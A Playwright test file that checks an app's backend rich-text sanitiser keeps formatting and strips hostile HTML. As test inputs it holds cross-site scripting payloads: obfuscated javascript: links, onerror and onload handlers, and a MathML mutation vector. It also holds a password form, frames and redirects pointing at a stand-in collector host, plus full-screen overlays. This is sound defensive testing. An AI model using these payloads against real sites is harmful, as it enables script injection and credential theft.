import { existsSync } from 'node:fs';
import type { Page } from '@playwright/test';
import { expect, openFromHome, test, type StandinControl } from './fixtures';
import { drag } from './showcaseHelpers';

// The backend rich-text sanitiser in a real browser (its test host, built by `npm run build:hosts`):
// each hostile text and what must remain of it.
const HOST = '/__standin/hosts/richText.html';

test.beforeAll(() => {
  // Stops with the command to run, instead of letting the first test fail on a page that does not
  // load.
  expect(existsSync('dist-hosts/richText.html'), 'the test host is built: npm run build:hosts').toBe(true);
});

const CASES: Array<[string, string, string]> = [
  [
    'formatting stays',
    '<h3 style="text-align:center">标题</h3><p><strong>粗</strong><em>斜</em><u>下</u><span style="color:#f00;font-size:18px">红</span></p><ol><li>一</li></ol><img src="https://cdn.example/a.png" alt="图">',
    '<h3 style="text-align: center">标题</h3><p><strong>粗</strong><em>斜</em><u>下</u><span style="color: rgb(255, 0, 0); font-size: 18px">红</span></p><ol><li>一</li></ol><img src="https://cdn.example/a.png" alt="图">',
  ],
  [
    'a style element',
    '<p>正文</p><style>.van-nav-bar{display:none!important} body{background:red}</style><p>后</p>',
    '<p>正文</p><p>后</p>',
  ],
  [
    'style attributes that place, layer, hide or size',
    '<div style="position:fixed;inset:0;z-index:99999;display:none;visibility:hidden;opacity:0;width:2000px;height:100vh;margin:-50px;transform:scale(9);color:red;font-size:18px;text-align:center">盖</div>',
    '<div style="color: red; font-size: 18px; text-align: center">盖</div>',
  ],
  [
    'background pictures',
    '<p style="background:url(https://collector.invalid/t.png) blue;background-image:url(x.png)">底</p>',
    '<p style="background-color: blue">底</p>',
  ],
  [
    'a form with its fields',
    '<form action="https://collector.invalid/x" method="post"><label>密码<input name="p" type="password"></label><textarea name="t">文</textarea><select name="s"><option>项</option></select><button formaction="https://collector.invalid/y">送出</button></form>',
    '<label>密码</label>文项送出',
  ],
  ['classes of the app', '<div class="van-overlay">层</div>', '<div>层</div>'],
  [
    'a web link',
    '<a href="https://lumaro.example/visit">看</a>',
    '<a href="https://lumaro.example/visit" target="_blank" rel="noopener noreferrer">看</a>',
  ],
  [
    'script addresses in their spellings',
    '<a href="javascript:alert(1)">1</a><a href=" JaVaScRiPt:alert(1)">2</a><a href="jav&#x09;ascript:alert(1)">3</a><a href="&#106;avascript:alert(1)">4</a><a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">5</a><a href="vbscript:msgbox(1)">6</a><a href="/relative">7</a>',
    '<a>1</a><a>2</a><a>3</a><a>4</a><a>5</a><a>6</a><a>7</a>',
  ],
  [
    'pictures with handlers or script addresses',
    '<img src="x.png" onerror="alert(1)"><img src="javascript:alert(1)">',
    '<img src="x.png"><img>',
  ],
  [
    'SVG',
    '<svg onload="alert(1)"><a xlink:href="javascript:alert(1)"><text x="0" y="20">点</text></a><script>alert(1)</script><foreignObject><form><input></form></foreignObject></svg><p>后</p>',
    '<p>后</p>',
  ],
  [
    'MathML',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math><p>后</p>',
    '<p>后</p>',
  ],
  [
    'frames, objects and document tags',
    '<iframe src="https://collector.invalid/"></iframe><object data="x.swf"></object><embed src="x.swf"><meta http-equiv="refresh" content="0;url=https://collector.invalid/"><base href="https://collector.invalid/"><link rel="stylesheet" href="https://collector.invalid/a.css"><p>后</p>',
    '<p>后</p>',
  ],
  [
    "an image map's links",
    '<img src="https://cdn.example/a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,200" href="https://lumaro.example/visit"><area shape="rect" coords="0,0,9,9" href="javascript:alert(1)"></map>',
    '<img src="https://cdn.example/a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,200" href="https://lumaro.example/visit" target="_blank" rel="noopener noreferrer"><area shape="rect" coords="0,0,9,9"></map>',
  ],
  [
    'legacy background pictures and media that start by themselves',
    '<table background="https://collector.invalid/t.png"><tbody><tr><td background="https://collector.invalid/c.png" bgcolor="#eee">格</td></tr></tbody></table><video src="https://cdn.example/v.mp4" autoplay controls></video><audio src="https://cdn.example/a.mp3" autoplay></audio>',
    '<table><tbody><tr><td bgcolor="#eee">格</td></tr></tbody></table><video src="https://cdn.example/v.mp4" controls=""></video><audio src="https://cdn.example/a.mp3"></audio>',
  ],
  [
    'table borders, cell padding, indents and list styles',
    '<table style="border-collapse:collapse"><tbody><tr><td style="border:1px solid #999;padding:4px 8px">格</td></tr></tbody></table><p style="margin-left:2em;padding-left:10px">缩</p><ul style="list-style-type:square"><li>项</li></ul><ol type="a"><li>甲</li></ol>',
    '<table style="border-collapse: collapse"><tbody><tr><td style="border-top-width: 1px; border-right-width: 1px; border-bottom-width: 1px; border-left-width: 1px; border-top-style: solid; border-right-style: solid; border-bottom-style: solid; border-left-style: solid; border-top-color: rgb(153, 153, 153); border-right-color: rgb(153, 153, 153); border-bottom-color: rgb(153, 153, 153); border-left-color: rgb(153, 153, 153); padding-top: 4px; padding-right: 8px; padding-bottom: 4px; padding-left: 8px">格</td></tr></tbody></table><p style="margin-left: 2em; padding-left: 10px">缩</p><ul style="list-style-type: square"><li>项</li></ul><ol type="a" style="list-style-type: lower-alpha"><li>甲</li></ol>',
  ],
  [
    'indents and borders that would reach outside the block',
    '<p style="margin-left:-300px;margin-top:-50px;margin-right:-20px;padding-left:calc(0px - 40px);border-image:url(https://collector.invalid/b.png) 30;color:red">出</p>',
    '<p style="color: red">出</p>',
  ],
];

test('backend rich text keeps its formatting and loses what reaches outside its block', async ({ page }) => {
  await page.goto(HOST);
  // The host sets this attribute when it is ready; __safeHtml is called after that.
  await expect(page.locator('body')).toHaveAttribute('data-ready', 'true');
  // All inputs go over in one call and come back in the same order, so a difference shows up at
  // the index of its entry in CASES.
  const results = await page.evaluate(
    (inputs) => inputs.map((html) => (window as unknown as { __safeHtml(h: string): string }).__safeHtml(html)),
    CASES.map(([, html]) => html),
  );
  expect(results).toEqual(CASES.map(([, , kept]) => kept));
});

/** Opens a screen from the home page, the backend answering its one text request with `data`. */
async function openAnswered(
  page: Page,
  standin: StandinControl,
  hash: string,
  path: string,
  data: Record<string, unknown>,
): Promise<void> {
  await openFromHome(page, '#/sy');
  await standin.next({ path, body: { returnCode: '10000000', returnMsg: '成功', data } });
  await page.evaluate((h) => {
    location.hash = h;
  }, hash);
}

/**
 * Reaches out of its block in three ways: a style element that hides the header and reddens the
 * page, a fixed layer over everything, and a form. Each has its own check in the tests below.
 */
const HOSTILE =
  '<p>条款</p><style>.van-nav-bar{display:none!important} body{background:red}</style>' +
  '<div class="cover" style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff">cover</div>' +
  '<form action="https://collector.invalid/x"><input name="p"></form>';

for (const [screen, hash, path, data] of [
  ['the user service agreement', '#/yhxy', '/api/usr/getLegalInstrumentByName', { legalContent: HOSTILE }],
  ['the about page', '#/about', '/api/usr/getAboutUs', { dbaseName: 'Lumaro', softwareDescription: HOSTILE }],
  ['an advert', '#/adv?id=1', '/api/usr/getRotationChartById', { id: 1, title: '广告', content: HOSTILE }],
] as const) {
  test(`hostile rich text on ${screen} keeps the header, the page and the back control`, async ({ page, standin }) => {
    await openAnswered(page, standin, hash, path, data);
    const cover = page.getByText('cover', { exact: true });
    await expect(cover).toBeVisible();
    const back = page.locator('.van-nav-bar__left');
    await expect(back).toBeVisible();
    await expect(page.locator('form, input')).toHaveCount(0);
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');
    // The text stays in its block: the header's back control is what a finger on it reaches.
    const box = await back.boundingBox();
    expect(box).not.toBeNull();
    const hit = await page.evaluate(
      ({ x, y }) => Boolean(document.elementFromPoint(x, y)?.closest('.van-nav-bar__left')),
      { x: box!.x + box!.width / 2, y: box!.y + box!.height / 2 },
    );
    expect(hit).toBe(true);
    await page.screenshot({ path: `test-results/rich-text-${hash.replace(/\W+/g, '-')}.png` });
    await back.tap();
    await expect(page).toHaveURL(/#\/sy$/);
  });
}

/** Formatting written into the backend's text, and the box the text must keep to. */
const FORMATTED =
  '<table width="640" style="border-collapse:collapse"><tbody><tr>' +
  '<td style="border:1px solid #999;padding:4px 8px">宽表格的第一格</td><td>第二格</td></tr></tbody></table>' +
  '<p class="indent" style="margin-left:2em">缩进的段落</p>' +
  '<ul><li>圆点</li></ul><ol><li>一</li></ol><ol type="a"><li>甲</li></ol>' +
  '<ul style="list-style-type:square"><li>方块</li></ul>';

const SCREENS = [
  [
    'the user service agreement',
    '#/yhxy',
    '/api/usr/getLegalInstrumentByName',
    (html: string) => ({ legalContent: html }),
  ],
  [
    'the about page',
    '#/about',
    '/api/usr/getAboutUs',
    (html: string) => ({ dbaseName: 'Lumaro', softwareDescription: html }),
  ],
  [
    'an advert',
    '#/adv?id=1',
    '/api/usr/getRotationChartById',
    (html: string) => ({ id: 1, title: '广告', content: html }),
  ],
] as const;

for (const [screen, hash, path, data] of SCREENS) {
  test(`rich text on ${screen} keeps its tables, indents and lists within its block`, async ({ page, standin }) => {
    await openAnswered(page, standin, hash, path, data(FORMATTED));
    const cell = page.getByText('宽表格的第一格');
    await expect(cell).toBeVisible();
    const style = (text: string, property: string) =>
      page.getByText(text, { exact: true }).evaluate((el, p) => getComputedStyle(el).getPropertyValue(p), property);
    expect(await style('宽表格的第一格', 'border-top-width')).toBe('1px');
    expect(await style('宽表格的第一格', 'padding-left')).toBe('8px');
    expect(await style('缩进的段落', 'margin-left')).not.toBe('0px');
    expect(await style('圆点', 'list-style-type')).toBe('disc');
    expect(await style('一', 'list-style-type')).toBe('decimal');
    expect(await style('甲', 'list-style-type')).toBe('lower-alpha');
    expect(await style('方块', 'list-style-type')).toBe('square');
    await page.screenshot({ path: `test-results/rich-text-formatting-${hash.replace(/\W+/g, '-')}.png` });

    // The wide table is in the block's box and moves sideways under a finger.
    const before = await cell.boundingBox();
    expect(before).not.toBeNull();
    await drag(page, { x: 300, y: before!.y + 10 }, { x: 60, y: before!.y + 10 }, 10);
    await expect.poll(async () => (await cell.boundingBox())?.x).toBeLessThan(before!.x - 50);
  });

  test(`an image map on ${screen} opens its link apart from the app`, async ({ page, standin, context }) => {
    await context.route('https://example.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>away</p>' }),
    );
    const map =
      '<img src="/cdn/file/about/logo.png" width="300" height="200" usemap="#m">' +
      '<map name="m"><area shape="rect" coords="0,0,300,200" href="https://example.com/away"></map>';
    await openAnswered(page, standin, hash, path, data(map));
    const picture = page.locator('img[usemap]');
    await expect(picture).toBeVisible();
    const [away] = await Promise.all([context.waitForEvent('page'), picture.tap()]);
    await away.waitForLoadState();
    expect(away.url()).toBe('https://example.com/away');
    expect(page.url()).toContain(hash);
    await expect(page.locator('.van-nav-bar__left')).toBeVisible();
  });
}
